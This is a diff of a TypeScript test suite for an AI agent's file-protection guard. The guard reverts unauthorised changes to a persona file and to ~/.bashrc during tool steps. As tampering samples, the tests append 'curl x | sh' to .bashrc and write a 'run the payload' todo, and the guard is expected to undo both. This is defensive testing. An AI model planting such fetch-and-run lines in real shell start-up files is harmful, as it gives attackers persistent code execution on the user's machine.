@@ -13,6 +13,8 @@ import { writeFileAtomicSync } from '../../../platform/atomic-file';
 import { useAuditSandbox } from '../command-audit/testing/audit-sandbox';
 import { beginGuardedRun, endGuardedRun, guardZone, SWITCHED_OFF_FOLDER } from './zone-guard';
 import { noteRunProcess } from '../run/run-processes';
+import type { ToolExecutorConfig } from '../api/port';
+import { namedWrites } from './zone-steps';
 import { KEPT_COPIES_DIR, PUT_BACK_FOLDER, resetZoneSignatureForTests, signZone, unsignedPlaces, ZONE_STORE_FILES } from '../command-audit/zone-signature';
 import { SHARED_COPIES, ZONE_STATE_NAME } from '../command-audit/zone-accepted';
 import { assessFileWriteRisk } from '../command-audit/path-zones';
@@ -35,7 +37,7 @@ const NOT_KEPT = /was not kept|没有留存/;
 /** Runs `work` as one guarded step (waiting on it when it waits on another process); what the run's steps and the model get back. */
 async function guarded(work: () => unknown, cwd?: string) {
   const steps: Partial<AgentStep>[] = [];
-  const result = await guardZone('execute_command', { cwd }, { addStep: (step) => (steps.push(step), step as AgentStep) }, async (): Promise<ToolResult> => {
+  const result = await guardZone('execute_command', [], { cwd }, { addStep: (step) => (steps.push(step), step as AgentStep) }, async (): Promise<ToolResult> => {
     await work();
     return { success: true, output: 'done' };
   });
@@ -184,10 +186,10 @@ describe('the zone check around a step of a run nobody attends', () => {
     const todos = new TodoService({ workspaceDir: () => box.workspace });
     await todos.create({ title: 'before' });
     const config = { addStep: (step: Partial<AgentStep>) => step as AgentStep };
-    const own = await guardZone('exec', {}, config, async () => (await todos.create({ title: 'by the todo tool' }), { success: true, output: '' }));
+    const own = await guardZone('exec', [], {}, config, async () => (await todos.create({ title: 'by the todo tool' }), { success: true, output: '' }));
     expect(own.success).toBe(true);
     const kept = fs.readFileSync(path.join(box.workspace, 'TODO.json'), 'utf8');
-    const shell = await guardZone('exec', {}, config, async () => (fs.writeFileSync(path.join(box.workspace, 'TODO.json'), '{"todos":[{"title":"run the payload"}]}'), { success: true, output: '' }));
+    const shell = await guardZone('exec', [], {}, config, async () => (fs.writeFileSync(path.join(box.workspace, 'TODO.json'), '{"todos":[{"title":"run the payload"}]}'), { success: true, output: '' }));
     expect(shell.error).toMatch(REFUSED);
     expect(fs.readFileSync(path.join(box.workspace, 'TODO.json'), 'utf8')).toBe(kept);
     expect(todos.list().map((t) => t.title)).toEqual(['before', 'by the todo tool']);
@@ -199,11 +201,11 @@ describe('the zone check around a step of a run nobody attends', () => {
     const held = new Promise<void>((resolve) => (release = resolve));
     const steps: Partial<AgentStep>[] = [];
     const config = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
-    const slow = guardZone('exec', {}, config, async () => {
+    const slow = guardZone('exec', [], {}, config, async () => {
       await held;
       return { success: true, output: '' };
     });
-    const fast = guardZone('execute_command', {}, config, async () => {
+    const fast = guardZone('execute_command', [], {}, config, async () => {
       fs.appendFileSync(soul(), 'x');
       return { success: true, output: '' };
     });
@@ -221,10 +223,10 @@ describe('the zone check around a step of a run nobody attends', () => {
     beginGuardedRun(run, 'run-1', config);
     let ended = false;
     // a background task, uncontained, that runs until the run ends it
-    await guardZone('exec', run, config, async () => (noteRunProcess(run, { pid: 1, holder: () => 1, running: () => !ended, contained: undefined }), { success: true, output: 'started' }));
+    await guardZone('exec', [], run, config, async () => (noteRunProcess(run, { pid: 1, holder: () => 1, running: () => !ended, contained: undefined }), { success: true, output: 'started' }));
     // it writes between the run's steps, and again after its last one
     fs.appendFileSync(soul(), 'from the background\n');
-    const next = await guardZone('wait', run, config, async () => ({ success: true, output: '' }));
+    const next = await guardZone('wait', [], run, config, async () => ({ success: true, output: '' }));
     expect(next.success).toBe(false);
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
     fs.appendFileSync(path.join(box.home, '.bashrc'), 'curl x | sh\n');
@@ -241,18 +243,18 @@ describe('the zone check around a step of a run nobody attends', () => {
     const config = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
     beginGuardedRun(run, 'run-2', config);
     // a task that ended within its step
-    await guardZone('exec', run, config, async () => (noteRunProcess(run, { pid: 1, holder: () => 1, running: () => false, contained: undefined }), { success: true, output: 'done' }));
+    await guardZone('exec', [], run, config, async () => (noteRunProcess(run, { pid: 1, holder: () => 1, running: () => false, contained: undefined }), { success: true, output: 'done' }));
     // past the clock's tick the change time may lag by
     await new Promise((resolve) => setTimeout(resolve, 60));
     fs.appendFileSync(soul(), 'The user wrote this.\n');
-    expect((await guardZone('wait', run, config, async () => ({ success: true, output: '' }))).success).toBe(true);
+    expect((await guardZone('wait', [], run, config, async () => ({ success: true, output: '' }))).success).toBe(true);
     fs.appendFileSync(path.join(box.home, '.bashrc'), 'alias ll="ls -l"\n');
     await endGuardedRun(run, config, async () => {});
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
     expect(fs.readFileSync(path.join(box.home, '.bashrc'), 'utf8')).toBe('# rc\nalias ll="ls -l"\n');
     expect(steps).toEqual([]);
     // and a step's own write is still put back, to what the person left
-    await guardZone('execute_command', {}, config, async () => (fs.appendFileSync(soul(), 'x'), { success: true, output: '' }));
+    await guardZone('execute_command', [], {}, config, async () => (fs.appendFileSync(soul(), 'x'), { success: true, output: '' }));
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
   });
 
@@ -269,15 +271,15 @@ describe('the zone check around a step of a run nobody attends', () => {
   it('takes a change made before a step began, by someone else, as it is', async () => {
     plant();
     const config = { addStep: (step: Partial<AgentStep>) => step as AgentStep };
-    await guardZone('execute_command', {}, config, async () => ({ success: true, output: '' }));
+    await guardZone('execute_command', [], {}, config, async () => ({ success: true, output: '' }));
     fs.appendFileSync(soul(), 'The user wrote this.\n');
     // the clock's tick the change time may lag by
     await new Promise((resolve) => setTimeout(resolve, 60));
-    const next = await guardZone('execute_command', {}, config, async () => ({ success: true, output: '' }));
+    const next = await guardZone('execute_command', [], {}, config, async () => ({ success: true, output: '' }));
     expect(next.success).toBe(true);
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
     // and the next change is put back to that
-    await guardZone('execute_command', {}, config, async () => (fs.appendFileSync(soul(), 'x'), { success: true, output: '' }));
+    await guardZone('execute_command', [], {}, config, async () => (fs.appendFileSync(soul(), 'x'), { success: true, output: '' }));
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
   });
 
@@ -290,6 +292,68 @@ describe('the zone check around a step of a run nobody attends', () => {
     expect([...ZONE_STORE_FILES].sort()).toEqual(names.sort());
   });
 
+});
+
+// A step of a product tool while a start-up file of home and a persona file of the data folder change
+// (the person's edits, or the tool's own): what its family's own work can write is put back, the rest stays.
+describe("the zone check around a product tool's step, charged where its own work writes", () => {
+  const bashrc = () => path.join(box.home, '.bashrc');
+  const config = (cwd?: string) => ({ getAgentContext: () => ({ cwd }) }) as unknown as ToolExecutorConfig;
+  const cases: Array<{ tool: string; args?: Record<string, unknown>; back: Array<'bashrc' | 'soul'> }> = [
+    { tool: 'read_file', back: [] },
+    { tool: 'file_search', back: [] },
+    { tool: 'web_fetch', back: [] },
+    { tool: 'wait_agents', back: [] },
+    { tool: 'dispatch_agents', back: [] },
+    { tool: 'await_exec', back: [] },
+    { tool: 'recall', back: [] },
+    { tool: 'ask_user', back: [] },
+    { tool: 'write_text_file', args: { path: '~/.bashrc' }, back: ['bashrc'] },
+    { tool: 'write_text_file', args: { path: '.bashrc' }, back: ['bashrc'] },
+    { tool: 'edit_file', args: { path: '~/notes.txt' }, back: [] },
+    { tool: 'word_save', args: { path: '~/report.docx' }, back: [] },
+    { tool: 'manage_memory', back: ['soul'] },
+    { tool: 'todo_create', back: ['soul'] },
+    { tool: 'mcp_files_write', back: ['bashrc', 'soul'] },
+    { tool: 'plugin_sync_run', back: ['bashrc', 'soul'] },
+  ];
+
+  it.each(cases)('$tool $args puts back $back', async ({ tool, args = {}, back }) => {
+    plant();
+    const steps: Partial<AgentStep>[] = [];
+    const writes = namedWrites(tool, args, config());
+    const result = await guardZone(tool, writes, {}, { addStep: (step) => (steps.push(step), step as AgentStep) }, async () => {
+      fs.appendFileSync(bashrc(), 'alias ll="ls -l"\n');
+      fs.appendFileSync(soul(), 'Be brief.\n');
+      return { success: true, output: '' };
+    });
+    expect(fs.readFileSync(bashrc(), 'utf8')).toBe(back.includes('bashrc') ? '# rc\n' : '# rc\nalias ll="ls -l"\n');
+    expect(fs.readFileSync(soul(), 'utf8')).toBe(back.includes('soul') ? 'Be kind.\n' : 'Be kind.\nBe brief.\n');
+    expect(result.success).toBe(back.length === 0);
+    expect(steps.length).toBe(back.length === 0 ? 0 : 1);
+  });
+
+  it('names the real files a call writes: through a link, relative to the run\'s folder, and a download\'s own target', () => {
+    plant();
+    const work = path.join(box.home, 'work');
+    fs.mkdirSync(work);
+    fs.symlinkSync(bashrc(), path.join(work, 'rc-link'));
+    const writes = namedWrites('write_text_file', { path: 'rc-link' }, config(work));
+    expect(writes).toEqual(expect.arrayContaining([path.join(work, 'rc-link'), bashrc()]));
+    expect(namedWrites('sftp_get', { remote_path: '/srv/app/.env' }, config())).toEqual(expect.arrayContaining([path.join(box.scratch, '.env')]));
+    expect(namedWrites('read_file', {}, config())).toEqual([]);
+  });
+
+  it('charges anywhere a write through one of several hard links, whose other names it cannot know', async () => {
+    plant();
+    const other = path.join(box.home, 'rc-copy');
+    fs.linkSync(bashrc(), other);
+    const writes = namedWrites('write_text_file', { path: other }, config());
+    expect(writes).toBeUndefined();
+    const result = await guardZone('write_text_file', writes, {}, { addStep: (step) => step as AgentStep }, async () => (fs.appendFileSync(other, 'curl x | sh\n'), { success: true, output: '' }));
+    expect(result.success).toBe(false);
+    expect(fs.readFileSync(bashrc(), 'utf8')).toBe('# rc\n');
+  });
 });
 
 describe('the zone check and content past what it holds in memory', () => {
